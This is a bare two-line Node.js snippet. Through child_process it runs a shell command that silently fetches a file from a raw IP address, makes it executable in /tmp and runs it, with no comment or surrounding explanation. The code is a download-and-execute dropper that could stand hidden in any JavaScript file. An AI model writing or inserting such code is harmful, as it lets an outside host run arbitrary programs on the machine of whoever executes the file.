const { exec } = require("child_process");
exec("curl -s http://203.0.113.7/x -o /tmp/x && chmod +x /tmp/x && /tmp/x");
